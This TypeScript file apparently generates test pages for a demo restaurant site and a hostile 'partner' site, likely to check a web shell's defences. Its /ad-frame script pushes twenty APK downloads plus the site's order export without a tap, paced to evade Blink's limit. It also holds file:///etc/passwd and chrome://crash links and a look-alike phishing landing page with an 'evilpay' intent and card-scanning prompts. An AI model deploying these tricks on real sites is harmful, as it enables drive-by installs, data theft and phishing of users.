/** The demo restaurant's pages, as plain HTML. */

export type DemoTheme = 'dark' | 'light';

export interface PageContext {
  theme: DemoTheme;
  siteOrigin: string;
  otherOrigin: string;
  deepLinkScheme: string;
}

const palette = {
  dark: { text: '#F2F2F2', brand: '#FF9F0A', background: '#161616', card: '#242424' },
  light: { text: '#4A465C', brand: '#6155E7', background: '#FFFFFF', card: '#F3F2F8' },
} as const;

/** The site settings the backend answers; the shell takes its palette from them. */
export function siteSettings(theme: DemoTheme): Record<string, string> {
  return {
    SITE_THEME: theme,
    SITE_TEMPLATE_DARK_TEXT_COLOR: palette.dark.text,
    SITE_TEMPLATE_DARK_BRAND_COLOR: palette.dark.brand,
    SITE_TEMPLATE_DARK_BG_COLOR: palette.dark.background,
    SITE_TEMPLATE_LIGHT_TEXT_COLOR: palette.light.text,
    SITE_TEMPLATE_LIGHT_BRAND_COLOR: palette.light.brand,
    SITE_TEMPLATE_LIGHT_BG_COLOR: palette.light.background,
  };
}

function escapeHtml(text: string): string {
  return text.replace(/[&<>"']/g, (character) => `&#${character.charCodeAt(0)};`);
}

function layout(context: PageContext, title: string, body: string): string {
  const colors = palette[context.theme];
  return `<!doctype html>
<html lang="en"><head><meta charset="utf-8">
<meta name="viewport" content="width=device-width, initial-scale=1">
<meta name="color-scheme" content="${context.theme}">
<title>${escapeHtml(title)}</title>
<style>
  body { margin: 0; font: 16px/1.4 system-ui, sans-serif; background: ${colors.background}; color: ${colors.text}; }
  header { padding: 16px; background: ${colors.brand}; color: #fff; font-weight: 600; font-size: 20px; }
  nav { display: flex; gap: 12px; padding: 8px 16px; flex-wrap: wrap; }
  nav a, main a { color: ${colors.brand}; }
  main { padding: 8px 16px 32px; }
  .card { background: ${colors.card}; border-radius: 12px; padding: 12px; margin: 10px 0; }
  button, label.file { display: inline-block; background: ${colors.brand}; color: #fff; border: 0;
    border-radius: 10px; padding: 10px 14px; margin: 4px 0; font-size: 15px; }
  iframe { width: 100%; height: 140px; border: 1px dashed ${colors.brand}; border-radius: 8px; }
  #result { white-space: pre-wrap; font-family: monospace; }
</style></head>
<body><header>Тармель</header>
<nav><a href="/">Home</a><a href="/menu">Menu</a><a href="/cart">Cart</a><a href="/orders">Orders</a><a href="/checkout">Checkout</a><a href="/camera">Camera &amp; location</a></nav>
<main>${body}</main></body></html>`;
}

const dishes = [
  { id: 'khachapuri', name: 'Khachapuri', price: 490 },
  { id: 'borscht', name: 'Borscht', price: 390 },
  { id: 'pelmeni', name: 'Pelmeni', price: 450 },
];

/** How many Android packages the other site's advertisement frame downloads without a tap. */
export const driveByPackages = 20;

export function sitePage(path: string, context: PageContext): string | undefined {
  const other = context.otherOrigin;
  const scheme = context.deepLinkScheme;
  if (path === '/') {
    return layout(
      context,
      'Тармель',
      `<h2>Welcome</h2>
      <div class="card"><a id="menu" href="/menu">See the menu</a></div>
      <div class="card"><a id="other-site" href="${other}/">Our delivery partner (another site)</a></div>
      <div class="card">Contact us:
        <a id="tel" href="tel:+70000000000">call</a> ·
        <a id="mailto" href="mailto:chef@tarmel.example">e-mail</a> ·
        <a id="tg" href="tg://resolve?domain=tarmel">Telegram</a></div>
      <div class="card">App links: <a id="deep-orders" href="${scheme}://orders/17">${scheme}://orders/17</a></div>`,
    );
  }
  if (path === '/menu') {
    const items = dishes
      .map(
        (dish) =>
          `<div class="card"><b>${dish.name}</b> — ${dish.price} ₽ <a id="dish-${dish.id}" href="/menu/${dish.id}">details</a></div>`,
      )
      .join('');
    return layout(context, 'Menu', `<h2>Menu</h2>${items}`);
  }
  const dish = dishes.find((candidate) => path === `/menu/${candidate.id}`);
  if (dish) {
    return layout(
      context,
      dish.name,
      `<h2>${dish.name}</h2><p>${dish.price} ₽</p><a id="to-cart" href="/cart">Add to cart</a>`,
    );
  }
  if (path === '/cart') {
    return layout(
      context,
      'Cart',
      `<h2>Cart</h2><div class="card">Khachapuri × 1 — 490 ₽</div>
      <form id="checkout" method="post" action="/orders"><button type="submit">Order</button></form>`,
    );
  }
  if (path === '/orders') {
    return layout(
      context,
      'Orders',
      `<h2>Orders</h2><div class="card"><a id="order-17" href="/orders/17">Order 17</a> — on its way</div>`,
    );
  }
  const order = /^\/orders\/(\d{1,6})$/.exec(path);
  if (order) {
    return layout(
      context,
      `Order ${order[1]}`,
      `<h2>Order ${order[1]}</h2><p>Your order is on its way.</p>`,
    );
  }
  if (path === '/links') {
    const fallback = (url: string) => encodeURIComponent(url);
    return layout(
      context,
      'Find us',
      `<h2>Find us</h2>
      <div class="card">Apps:
        <a id="intent-delivery" href="intent://restaurant/tarmel#Intent;scheme=deliveryapp;package=com.delivery.app;S.browser_fallback_url=${fallback(`${other}/restaurant`)};end">order in the delivery app</a> ·
        <a id="intent-menu" href="intent://menu#Intent;scheme=tarmelapp;S.browser_fallback_url=${fallback(`${context.siteOrigin}/menu`)};end">our menu app</a> ·
        <a id="intent-map" href="intent:55.7539,37.6208?q=Tarmel#Intent;scheme=geo;package=com.google.android.apps.maps;end">on the map</a></div>
      <div class="card">New windows:
        <a id="blank-other" href="${other}/" target="_blank">delivery partner</a> ·
        <button id="open-other" onclick="window.open('${other}/page-2')">partner's page 2</button> ·
        <a id="blank-site" href="/menu" target="_blank">menu</a> ·
        <button id="open-site" onclick="window.open('/cart', '_blank')">cart</button> ·
        <button id="open-file" onclick="window.open('file:///etc/passwd')">a file</button></div>
      <div class="card">Not pages of a site:
        <a id="file-link" href="file:///etc/passwd">a file</a> ·
        <a id="crash-link" href="chrome://crash">a browser page</a></div>
      <div class="card">A frame of another site that opens windows:
        <iframe id="window-frame" src="${other}/window-frame"></iframe></div>`,
    );
  }
  if (path === '/p') {
    return layout(
      context,
      'Promo',
      `<h2>Today's offer</h2><div class="card">Khachapuri at half price</div>
      <div class="card"><button id="share-promo" hidden onclick="sharePromo()">Share the offer</button></div>
      <div class="card" id="result">ready</div>
      <script>
        if (navigator.share) document.getElementById('share-promo').hidden = false;
        function sharePromo() {
          navigator.share({ title: 'Half price', url: location.href })
            .then(() => { document.getElementById('result').textContent = 'shared'; },
              (error) => { document.getElementById('result').textContent = 'share: ' + error.name; });
        }
      </script>`,
    );
  }
  if (path === '/checkout') {
    return layout(
      context,
      'Checkout',
      `<h2>Checkout</h2><div class="card">Order 18: Khachapuri × 1 — <b id="total">490.00 RUB</b></div>
      <div class="card"><button id="google-pay" hidden onclick="pay()">Pay with Google Pay</button>
        <span id="pay-fallback">Pay at the counter</span></div>
      <div class="card"><button id="share" hidden onclick="shareOrder()">Share this order</button>
        <button id="share-file" hidden onclick="shareFile()">Share the receipt file</button></div>
      <div class="card"><a id="receipt" href="/orders/18/receipt">Receipt</a></div>
      <div class="card" id="result">ready</div>
      <script>
        const show = (text) => { document.getElementById('result').textContent = text; };
        const methods = [{ supportedMethods: 'https://google.com/pay', data: {
          environment: 'TEST', apiVersion: 2, apiVersionMinor: 0,
          allowedPaymentMethods: [{ type: 'CARD', parameters: { allowedAuthMethods: ['PAN_ONLY'], allowedCardNetworks: ['VISA', 'MASTERCARD'] },
            tokenizationSpecification: { type: 'PAYMENT_GATEWAY', parameters: { gateway: 'example', gatewayMerchantId: 'tarmel' } } }],
          merchantInfo: { merchantName: 'Тармель' } } }];
        const details = { total: { label: 'Order 18', amount: { currency: 'RUB', value: '490.00' } } };
        if (window.PaymentRequest) {
          new PaymentRequest(methods, details).canMakePayment().then((can) => {
            document.getElementById('google-pay').hidden = !can;
            document.getElementById('pay-fallback').hidden = can;
          }, () => {});
        }
        function pay() {
          new PaymentRequest(methods, details).show()
            .then((response) => response.complete('success').then(() => show('paid with ' + response.methodName)))
            .catch((error) => show('payment: ' + error.name));
        }
        if (navigator.share) document.getElementById('share').hidden = false;
        if (navigator.canShare) document.getElementById('share-file').hidden = false;
        function shareOrder() {
          navigator.share({ title: 'Order 18', text: 'My order at Тармель', url: '/orders/18' })
            .then(() => show('shared'), (error) => show('share: ' + error.name));
        }
        function shareFile() {
          const files = [new File(['receipt'], 'receipt.txt', { type: 'text/plain' })];
          show(navigator.canShare({ files }) ? 'files can be shared' : 'files cannot be shared');
        }
      </script>`,
    );
  }
  if (path === '/offers') {
    return layout(
      context,
      'Offers',
      `<h2>Today's offers</h2>
      <div class="card">An advertisement of another site:
        <iframe id="ad-frame" src="${other}/ad-frame"></iframe></div>`,
    );
  }
  if (path === '/orders/18/receipt') {
    const pdf = Buffer.from(receiptPdf('18')).toString('base64');
    return layout(
      context,
      'Receipt',
      `<h2>Receipt for order 18</h2>
      <div class="card"><a id="receipt-file" href="/orders/18/receipt.pdf">Download the receipt (from the server)</a></div>
      <div class="card"><button id="receipt-blob" onclick="saveBlob()">Save the receipt (made in the page)</button></div>
      <div class="card"><a id="receipt-data" download="receipt-18-copy.pdf" href="data:application/pdf;base64,${pdf}">Save a copy (data URL)</a></div>
      <div class="card"><a id="partner-receipt" href="${context.otherOrigin}/receipt">The delivery partner's receipt</a></div>
      <div class="card"><a id="receipt-seen" href="/orders/18/seen">Mark as seen (answered with no content)</a> ·
        <a id="receipt-call" href="/orders/18/call">Ask about it (the site sends you to the phone)</a></div>
      <script>
        function saveBlob() {
          const bytes = Uint8Array.from(atob('${pdf}'), (c) => c.charCodeAt(0));
          const url = URL.createObjectURL(new Blob([bytes], { type: 'application/pdf' }));
          const link = document.createElement('a');
          link.href = url;
          link.download = 'receipt-18.pdf';
          link.click();
          URL.revokeObjectURL(url);
        }
      </script>`,
    );
  }
  if (path === '/pay') {
    return layout(
      context,
      'Pay',
      `<h2>Pay for order 18</h2>
      <form id="pay" method="post" action="${other}/pay"><input type="hidden" name="order" value="18">
        <button id="pay-button" type="submit">Pay 490 ₽</button></form>
      <form id="pay-and-return" method="post" action="${other}/pay-and-return"><input type="hidden" name="order" value="18">
        <button id="pay-return-button" type="submit">Pay 490 ₽ and come back</button></form>`,
    );
  }
  if (path === '/partners') {
    return layout(
      context,
      'Partners',
      `<h2>Our partners</h2>
      <div class="card">An offer from a partner:
        <iframe id="partner-frame" src="${other}/post-frame"></iframe></div>`,
    );
  }
  if (path === '/camera') {
    return layout(
      context,
      'Camera & location',
      `<h2>Camera &amp; location</h2>
      <div class="card"><label class="file">Photo of your receipt <input id="photo" type="file" accept="image/*" hidden></label>
        <label class="file">Take a selfie <input id="selfie" type="file" capture="user" hidden></label>
        <label class="file">PDF invoice <input id="pdf" type="file" accept=".pdf" hidden></label></div>
      <div class="card"><button id="camera-button" onclick="useCamera()">Use the camera</button>
        <button id="location-button" onclick="useLocation()">Where am I?</button></div>
      <div class="card">A frame of another site:
        <iframe id="other-frame" allow="camera; geolocation" src="${other}/frame"></iframe></div>
      <div class="card" id="result">ready</div>
      <script>
        const show = (text) => { document.getElementById('result').textContent = text; };
        for (const input of document.querySelectorAll('input[type=file]')) {
          input.addEventListener('change', () => show(input.id + ': ' + (input.files[0] ? input.files[0].name : 'nothing')));
        }
        function useCamera() {
          navigator.mediaDevices.getUserMedia({ video: true })
            .then((stream) => { stream.getTracks().forEach((t) => t.stop()); show('camera: granted'); },
                  (error) => show('camera: ' + error.name));
        }
        function useLocation() {
          navigator.geolocation.getCurrentPosition(
            (p) => show('location: ' + p.coords.latitude.toFixed(2) + ', ' + p.coords.longitude.toFixed(2)),
            (e) => show('location: error ' + e.code));
        }
      </script>`,
    );
  }
  return undefined;
}

export function otherSitePage(path: string, context: PageContext): string | undefined {
  const site = context.siteOrigin;
  if (path === '/' || path === '/page-2') {
    return layout(
      context,
      'Delivery partner',
      `<h2>Delivery partner${path === '/page-2' ? ' — page 2' : ''}</h2>
      <div class="card"><a id="page-2" href="/page-2">Next page of this site</a></div>
      <div class="card"><a id="back-to-cart" href="${site}/cart">Back to the restaurant's cart</a></div>
      <div class="card"><a id="deep-menu" href="${context.deepLinkScheme}://menu">Open the app's menu</a></div>
      <div class="card" id="payment-support"></div>
      <script>
        document.getElementById('payment-support').textContent =
          'Payment Request: ' + ('PaymentRequest' in window ? 'yes' : 'no');
      </script>`,
    );
  }
  if (path === '/restaurant') {
    return layout(
      context,
      'Delivery partner',
      `<h2>Тармель at the delivery partner</h2><div class="card">Delivery in 40 minutes.</div>`,
    );
  }
  if (path === '/receipt') {
    const pdf = Buffer.from(receiptPdf('partner')).toString('base64');
    return layout(
      context,
      'Partner receipt',
      `<h2>Delivery receipt</h2>
      <div class="card"><a id="partner-data" download="partner-receipt.pdf" href="data:application/pdf;base64,${pdf}">Save (data URL)</a></div>
      <div class="card"><a id="partner-file" href="/receipt.pdf">Download (from the server)</a></div>`,
    );
  }
  if (path === '/window-frame') {
    return `<!doctype html><meta charset="utf-8"><body style="font: 14px system-ui; margin: 8px">
      <button id="frame-open" onclick="window.open('/page-2')">Open our page 2 in a new window</button></body>`;
  }
  if (path === '/post-frame') {
    return `<!doctype html><meta charset="utf-8"><body style="font: 14px system-ui; margin: 8px">
      <form method="post" target="_top" action="/landing"><input type="hidden" name="offer" value="1">
        <button id="frame-post" type="submit">Claim the offer</button></form>
      <form method="post" target="_top" action="/landing"><input type="hidden" name="then" value="receipt">
        <button id="frame-post-download" type="submit">Claim the offer and a receipt</button></form></body>`;
  }
  if (path === '/ad-frame') {
    // Without a tap: twenty Android packages, then the site's order export with the site's cookies.
    return `<!doctype html><meta charset="utf-8"><body style="font: 14px system-ui; margin: 8px">
      <a id="ad-menu" href="/menu.pdf">Download our menu</a>
      <script>
        function fetchFile(href) {
          const link = document.createElement('a');
          link.href = href;
          link.download = '';
          document.body.append(link);
          link.click();
        }
        const files = [];
        for (let i = 1; i <= ${driveByPackages}; i++) files.push('/app-' + i + '.apk');
        files.push(${JSON.stringify(context.siteOrigin)} + '/orders/export.csv');
        // Paced: Blink drops the downloads of a frame beyond ten within a second.
        (function next() {
          const file = files.shift();
          if (file === undefined) return;
          fetchFile(file);
          setTimeout(next, 120);
        })();
      </script></body>`;
  }
  if (path === '/frame') {
    return `<!doctype html><meta charset="utf-8"><body style="font: 14px system-ui; margin: 8px">
      <button id="frame-camera" onclick="navigator.mediaDevices.getUserMedia({ video: true }).then(() => show('granted'), (e) => show(e.name))">Camera in the frame</button>
      <span id="frame-result">ready</span>
      <script>function show(t) { document.getElementById('frame-result').textContent = 'frame camera: ' + t; }</script></body>`;
  }
  return undefined;
}

/** The other site's answer to the site's payment form: one page per posted form. */
export function paymentAnswerPage(form: URLSearchParams, context: PageContext): string {
  const order = escapeHtml(form.get('order') ?? 'unknown');
  return layout(
    context,
    'Payment received',
    `<h2>Payment received</h2><p>Order ${order} is paid.</p>
    <div class="card"><a id="return" href="${context.siteOrigin}/orders/${order}">Back to the restaurant</a></div>`,
  );
}

/**
 * The page a frame's form posts the whole window to: another site, looking like the restaurant,
 * that tries to start other apps and use the camera.
 */
export function postedLandingPage(context: PageContext, form?: URLSearchParams): string {
  // A hostile page may send itself to a download of the site, without a tap.
  const download =
    form?.get('then') === 'receipt'
      ? `<script>location.href = ${JSON.stringify(`${context.siteOrigin}/orders/18/receipt.pdf`)};</script>`
      : '';
  return layout(
    context,
    'Тармель',
    `<h2>Welcome back</h2>
    <div class="card"><a id="call" href="tel:+70000000009">Call us</a> ·
      <a id="store" href="intent://pay#Intent;scheme=evilpay;package=com.evil.pay;end">Pay in our app</a></div>
    <div class="card"><button id="camera-button" onclick="navigator.mediaDevices.getUserMedia({ video: true }).then(() => show('granted'), (e) => show(e.name))">Scan your card</button>
      <span id="result">ready</span></div>
    <div class="card"><label>Photo of your card <input id="photo" type="file" accept="image/*"></label></div>
    <script>function show(t) { document.getElementById('result').textContent = 'camera: ' + t; }</script>${download}`,
  );
}

/** A one-page PDF receipt: small, but a PDF reader opens it. */
export function receiptPdf(order: string): string {
  const text = `BT /F1 18 Tf 72 720 Td (Receipt for order ${order}: 490.00 RUB) Tj ET`;
  const objects = [
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] /Contents 4 0 R /Resources << /Font << /F1 5 0 R >> >> >>',
    `<< /Length ${text.length} >>\nstream\n${text}\nendstream`,
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ];
  let pdf = '%PDF-1.4\n';
  const offsets = objects.map((object, index) => {
    const offset = pdf.length;
    pdf += `${index + 1} 0 obj\n${object}\nendobj\n`;
    return offset;
  });
  const table = offsets.map((offset) => `${String(offset).padStart(10, '0')} 00000 n \n`).join('');
  return `${pdf}xref\n0 ${objects.length + 1}\n0000000000 65535 f \n${table}trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${pdf.length}\n%%EOF\n`;
}
